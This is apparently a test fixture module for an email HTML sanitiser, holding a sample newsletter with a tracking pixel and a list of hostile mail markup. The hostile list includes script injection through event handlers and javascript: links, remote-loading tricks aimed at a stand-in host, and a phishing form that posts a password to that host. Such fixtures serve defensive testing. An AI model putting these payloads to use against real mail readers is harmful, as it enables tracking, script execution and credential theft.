export const NEWSLETTER_PICTURE = 'https://news.materials.example/winter.png';

/** Wider than the reader, as newsletters are. */
export const NEWSLETTER = `<table width="900" cellpadding="20" bgcolor="#f6f2ea" style="font-family:Georgia,serif">
<tr><td colspan="2"><h1 style="margin:0;color:#2f5d50">Materials Monthly</h1></td></tr>
<tr><td colspan="2"><img src="${NEWSLETTER_PICTURE}" alt="The winter palette"></td></tr>
<tr valign="top"><td><h2>Five colours for winter</h2><p>Moss, sage and burnt clay lead this season's hotel lobbies.</p></td>
<td><h2>Travertine is back</h2><p>Why honed stone outlasts polish. <a href="https://news.materials.example/stone">Read on</a></p></td></tr>
</table><img src="https://news.materials.example/opened.gif?reader=17" width="1" height="1">`;

/** Every way in which a mail may try to run something, or to tell its sender that it was opened. */
export const HOSTILE_MAIL = `<meta http-equiv="refresh" content="0;url=https://spy.example/refresh">
<base href="https://spy.example/base/" target="_top">
<link rel="stylesheet" href="https://spy.example/sheet.css"><link rel="prefetch" href="https://spy.example/prefetch">
<style>@import "https://spy.example/import.css";
@font-face{font-family:spy;src:url(https://spy.example/font.woff2)} p{font-family:spy}</style>
<script>top.document.title='owned'</script>
<p style="color:#b00020;background:url(https://spy.example/style.png)">Your account will be closed today. Confirm your password now.</p>
<img src="https://spy.example/pixel.png" srcset="https://spy.example/srcset.png 2x" onerror="top.document.title='owned'" alt="">
<img src="relative.png" alt=""><svg onload="top.document.title='owned'"><image href="https://spy.example/svg.png"/></svg>
<table background="https://spy.example/table.png"><tr><td><a href="javascript:top.document.title='owned'">Keep my account</a></td></tr></table>
<form action="https://spy.example/form" method="post"><input name="password"><button>Confirm</button></form>
<iframe src="https://spy.example/frame"></iframe><object data="https://spy.example/object"></object>
<video poster="https://spy.example/poster.png" src="https://spy.example/film.mp4" autoplay></video>`;
